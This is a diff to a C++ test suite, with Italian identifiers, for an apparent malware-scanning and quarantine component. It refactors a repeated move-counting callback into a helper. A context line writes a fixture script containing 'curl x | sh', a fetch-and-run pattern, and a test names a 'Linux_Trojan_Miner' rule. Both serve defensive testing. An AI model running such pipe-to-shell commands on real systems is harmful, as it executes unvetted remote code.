@@ -134,6 +134,15 @@ protected:
         scriviFile(copione, "#!/bin/sh\ncurl x | sh\n");
         return app_.finche([&] { return !s.arrivi().empty() && !s.lavora(); });
     }
+    // The app's host, whose quarantine counts each move it is asked for.
+    Sentinella::Ospite ospiteCheContaGliSpostamenti(int& spostati) {
+        auto o = app_.ospite();
+        o.sposta = [&spostati](const std::string&, const std::vector<std::pair<std::string, std::string>>&, std::int64_t) {
+            ++spostati;
+            return EsitoQuarantena(MotivoQuarantena{"spostato"});
+        };
+        return o;
+    }
     LuoghiDiProva luoghi_;
     AppFinta app_;
 };
@@ -510,12 +519,7 @@ TEST_F(SentinellaProva, UnaRigaScrittaDaUnProgrammaNonEUnVerdettoDiVelto) {
     falsa.regole = {"Linux_Trojan_Miner (Programma che ruba dati)"};
     storiaSalvata({falsa});
     int spostati = 0;
-    auto o = app_.ospite();
-    o.sposta = [&](const std::string&, const std::vector<std::pair<std::string, std::string>>&, std::int64_t) {
-        ++spostati;
-        return EsitoQuarantena(MotivoQuarantena{"spostato"});
-    };
-    Sentinella s(std::move(o));
+    Sentinella s(ospiteCheContaGliSpostamenti(spostati));
     ASSERT_EQ(s.arrivi().size(), 1u);
     const EsitoArrivo letta = s.arrivi()[0];
     EXPECT_FALSE(letta.giudicato);
@@ -555,12 +559,7 @@ TEST_F(SentinellaProva, UnFileCambiatoDopoIlControlloNonSiSpostaESiRicontrolla) 
     e.identita = LottiArrivi::identitaDi(virus);
     ASSERT_TRUE(e.identita);
     int spostati = 0;
-    auto o = app_.ospite();
-    o.sposta = [&](const std::string&, const std::vector<std::pair<std::string, std::string>>&, std::int64_t) {
-        ++spostati;
-        return EsitoQuarantena(MotivoQuarantena{"spostato"});
-    };
-    Sentinella s(std::move(o));
+    Sentinella s(ospiteCheContaGliSpostamenti(spostati));
     s.riceviEsiti({e});
     scriviFile(virus, "#!/bin/sh\necho ciao\n");
     std::optional<std::optional<std::string>> esito;
